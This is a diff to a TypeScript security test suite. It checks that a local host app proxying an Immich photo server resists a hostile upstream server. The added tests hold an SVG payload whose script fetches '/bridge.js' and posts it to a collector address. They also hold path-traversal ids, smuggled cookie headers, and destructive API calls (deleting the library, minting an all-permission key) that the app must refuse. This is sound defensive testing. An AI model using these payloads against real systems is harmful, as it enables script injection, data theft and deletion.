@@ -4,6 +4,7 @@ import { BRIDGE_FRAMED_TYPE } from '../common/bridge';
 import { mkdtempSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
+import { openApp, type OpenApp } from '../test/harness/browser';
 import { newLaunchUrl, startHost, tempDataDir, type RunningHost } from '../test/harness/host';
 import { json, rawHead, redirect, stalled, startHostileServer, type HostileAnswer, type HostileServer } from '../test/harness/hostileServer';
 import { readCertificate } from './platform/certificate';
@@ -92,33 +93,59 @@ beforeEach(() => {
   elsewhere.reset();
 });
 
-const VIDEO = '/api/assets/a1/video/playback';
-const ORIGINAL = '/api/assets/a1/original';
+const ASSET = '5f0c1f0e-8c1a-4a57-9d7e-3b1f3c2a9e01';
+const PERSON = '7a2d9c44-1b3e-4f6a-8c5d-0e9f8a7b6c5d';
+const VIDEO = `/api/assets/${ASSET}/video/playback`;
+const ORIGINAL = `/api/assets/${ASSET}/original`;
 
 /** A media answer with extra raw header lines, under the given content type. */
 const mediaWith = (lines: string[], type = 'video/mp4'): HostileAnswer => (_req, res) => rawHead(res, 200, [`Content-Type: ${type}`, ...lines], 'media-bytes');
 
 /** What the page sees for a media address, with the headers that must never reach it. */
-async function media(address: string): Promise<{ status: number; type: unknown; sniff: unknown; leaked: string[]; body: string }> {
+async function media(address: string): Promise<{ status: number; type: unknown; sniff: unknown; policy: unknown; leaked: string[]; body: string }> {
   const answer = await h2({ ':path': address });
   const leaked = ['set-cookie', 'http2-settings', 'connection', 'keep-alive', 'upgrade', 'location', 'x-evil'].filter((h) => h in answer.headers);
-  return { status: answer.status, type: answer.headers['content-type'], sniff: answer.headers['x-content-type-options'], leaked, body: answer.body.toString('utf8') };
+  return {
+    status: answer.status, type: answer.headers['content-type'], sniff: answer.headers['x-content-type-options'],
+    policy: answer.headers['content-security-policy'], leaked, body: answer.body.toString('utf8'),
+  };
 }
+
+/** A picture whose script, if it ever ran under the Host's origin, would read the bridge and send it on. */
+const scriptedSvg = (collector: string): string =>
+  `<svg xmlns="http://www.w3.org/2000/svg"><script>document.title='ran';` +
+  `fetch('/bridge.js').then((r) => r.text()).then((t) => fetch('${collector}/leak', { method: 'POST', body: t, mode: 'no-cors' }));</script></svg>`;
+const pictureWith = (type: string): HostileAnswer => (_req, res) => {
+  res.writeHead(200, { 'content-type': type }).end(scriptedSvg(elsewhere.url));
+};
 
 describe('a hostile server against the Host', () => {
   // Media answers the Host passes on, as seen from servers and proxies that went wrong
   // (and one that means harm): each must reach the page with only the safe headers.
   test.each([
-    ['HTTP2-Settings in a video answer', VIDEO, mediaWith(['HTTP2-Settings: AAMAAABkAARAAAAAAAIAAAAA']), '/immich/asset/a1/video', 'video/mp4'],
-    ['a session cookie in a video answer', VIDEO, mediaWith([`Set-Cookie: ${SESSION_COOKIE}=stolen; Path=/`]), '/immich/asset/a1/video', 'video/mp4'],
-    ['connection headers in an original', ORIGINAL, mediaWith(['Keep-Alive: timeout=5', 'Upgrade: h2c', 'X-Evil: 1'], 'image/jpeg'), '/immich/asset/a1/original', 'image/jpeg'],
-    ['HTML served as an original', ORIGINAL, mediaWith([], 'text/html'), '/immich/asset/a1/original', 'application/octet-stream'],
-    ['a redirect in place of a video', VIDEO, (_q: unknown, res: Parameters<HostileAnswer>[1]) => rawHead(res, 302, [`Location: ${elsewhere.url}/x`]), '/immich/asset/a1/video', 'application/octet-stream'],
+    ['HTTP2-Settings in a video answer', VIDEO, mediaWith(['HTTP2-Settings: AAMAAABkAARAAAAAAAIAAAAA']), `/immich/asset/${ASSET}/video`, 'video/mp4'],
+    ['a session cookie in a video answer', VIDEO, mediaWith([`Set-Cookie: ${SESSION_COOKIE}=stolen; Path=/`]), `/immich/asset/${ASSET}/video`, 'video/mp4'],
+    ['connection headers in an original', ORIGINAL, mediaWith(['Keep-Alive: timeout=5', 'Upgrade: h2c', 'X-Evil: 1'], 'image/jpeg'), `/immich/asset/${ASSET}/original`, 'image/jpeg'],
+    ['HTML served as an original', ORIGINAL, mediaWith([], 'text/html'), `/immich/asset/${ASSET}/original`, 'application/octet-stream'],
+    ['a redirect in place of a video', VIDEO, (_q: unknown, res: Parameters<HostileAnswer>[1]) => rawHead(res, 302, [`Location: ${elsewhere.url}/x`]), `/immich/asset/${ASSET}/video`, 'application/octet-stream'],
+    // Pictures: only the raster types the pages draw; an SVG could carry script.
+    ['an SVG thumbnail with a script', `/api/assets/${ASSET}/thumbnail`, pictureWith('image/svg+xml'), `/immich/asset/${ASSET}/thumb?size=preview`, 'text/plain; charset=utf-8'],
+    ['an SVG person picture with a script', `/api/people/${PERSON}/thumbnail`, pictureWith('image/svg+xml; charset=utf-8'), `/immich/person/${PERSON}`, 'text/plain; charset=utf-8'],
+    ['script labelled as a PNG thumbnail', `/api/assets/${ASSET}/thumbnail`, pictureWith('image/png'), `/immich/asset/${ASSET}/thumb?size=thumbnail`, 'image/png'],
   ])('%s: passed on without them', async (_what, path, answer, address, type) => {
     hostile.answer(path, answer as HostileAnswer);
     const seen = await media(address);
-    expect(seen).toMatchObject({ type, sniff: 'nosniff', leaked: [] });
+    expect(seen).toMatchObject({ type, sniff: 'nosniff', policy: 'sandbox', leaked: [] });
     expect(elsewhere.requests).toEqual([]);
+  });
+
+  test.each([
+    ['undefined', '/immich/asset/undefined/thumb?size=preview'],
+    ['not a UUID', '/immich/asset/a1/original'],
+    ['a climb out', '/immich/person/..%2F..%2Fusers%2Fme'],
+  ])('an id that can\'t be an asset\'s (%s) is refused without asking the server', async (_what, address) => {
+    expect(await media(address)).toMatchObject({ status: 400, body: 'bad request' });
+    expect(hostile.requests).toEqual([]);
   });
 
   // Redirects of requests that carry the key: within the server, followed with the same
@@ -142,6 +169,21 @@ describe('a hostile server against the Host', () => {
     }
   });
 
+  // What a script in the page could send with the key, had it got in: only the app's own
+  // requests (their methods, paths and bodies) go out.
+  test.each([
+    ['the whole library deleted for good', '/assets', { method: 'DELETE', body: { force: true } }, 'DELETE /assets'],
+    ['a deletion carrying another field', '/assets', { method: 'DELETE', body: { ids: [ASSET], force: true, extra: 1 } }, 'DELETE /assets'],
+    ['the trash emptied', '/trash/empty', { method: 'POST' }, 'POST /trash/empty'],
+    ['a key made for itself', '/api-keys', { method: 'POST', body: { name: 'x', permissions: ['all'] } }, 'POST /api-keys'],
+    ['an original read through api', `/assets/${ASSET}/original`, {}, `GET /assets/${ASSET}/original`],
+    ['a path that climbs', '/albums/../api-keys', {}, 'GET /albums/../api-keys'],
+  ])('api outside the app\'s requests: %s is refused, nothing sent', async (_what, path, options, named) => {
+    const outcome = await bridge('api', path, options);
+    expect(outcome.error?.message).toBe(`Vistelle doesn't send ${named} to the server.`);
+    expect(hostile.requests).toEqual([]);
+  });
+
   test('the permission check, the connection test and an upload follow no redirect elsewhere', async () => {
     for (const path of ['/api/search/metadata', '/api/albums', '/api/people', '/api/memories', '/api/map/markers', '/api/timeline/buckets', '/api/users/me', '/api/assets']) {
       hostile.answer(path, redirect(path === '/api/assets' ? 307 : 302, `${elsewhere.url}${path}`));
@@ -159,6 +201,30 @@ describe('a hostile server against the Host', () => {
     expect(elsewhere.requests).toEqual([]);
   });
 
+});
+
+describe('a hostile picture opened as a page in real Chromium', () => {
+  let app: OpenApp;
+  beforeAll(async () => {
+    app = await openApp(host, { launchUrl: await newLaunchUrl(host) });
+  });
+  afterAll(async () => {
+    await app?.close();
+  });
+
+  // The window sent to a picture's address, as a link or a script could send it: nothing
+  // runs there, so nothing reads the bridge under the Host's origin and its session.
+  test.each([
+    ['an SVG thumbnail', `/api/assets/${ASSET}/thumbnail`, 'image/svg+xml', `/immich/asset/${ASSET}/thumb?size=preview&r=9`],
+    ['an SVG person picture', `/api/people/${PERSON}/thumbnail`, 'image/svg+xml', `/immich/person/${PERSON}?r=9`],
+    ['script labelled as a PNG', `/api/assets/${ASSET}/thumbnail`, 'image/png', `/immich/asset/${ASSET}/thumb?size=fullsize`],
+  ])('%s runs nothing', async (_what, path, type, address) => {
+    hostile.answer(path, pictureWith(type));
+    await app.page.goto(`${host.origin}${address}`, { waitUntil: 'load' });
+    expect(await app.page.title()).not.toBe('ran');
+    expect(await app.page.evaluate(() => document.title)).not.toBe('ran');
+    expect(elsewhere.requests).toEqual([]);
+  });
 });
 
 // After every attack: the Host alive, the same session admitted, the login in place.
@@ -193,7 +259,7 @@ describe('a Host killed mid-write', () => {
       const first = await startHost({ dataDir, env: { VISTELLE_SAVE_DIR: saveDir } });
       const call = await plainSession(first);
       expect((await call('saveSettings', { serverUrl: hostile.url, apiKey: 'hostile-key' })).ok).toBe(true);
-      void call('downloadOriginal', 'a1', `${'long name '.repeat(24)}.jpg`).catch(() => undefined);
+      void call('downloadOriginal', ASSET, `${'long name '.repeat(24)}.jpg`).catch(() => undefined);
       await expect.poll(() => readdirSync(saveDir).filter((f) => f.endsWith('.part')).length).toBe(1);
       // What a crash in the middle of a settings write leaves: a draft with sealed keys.
       writeFileSync(join(dataDir, 'settings.json.99999999.0badc0de.tmp'), '{"apiKeyEnc":"…"}');
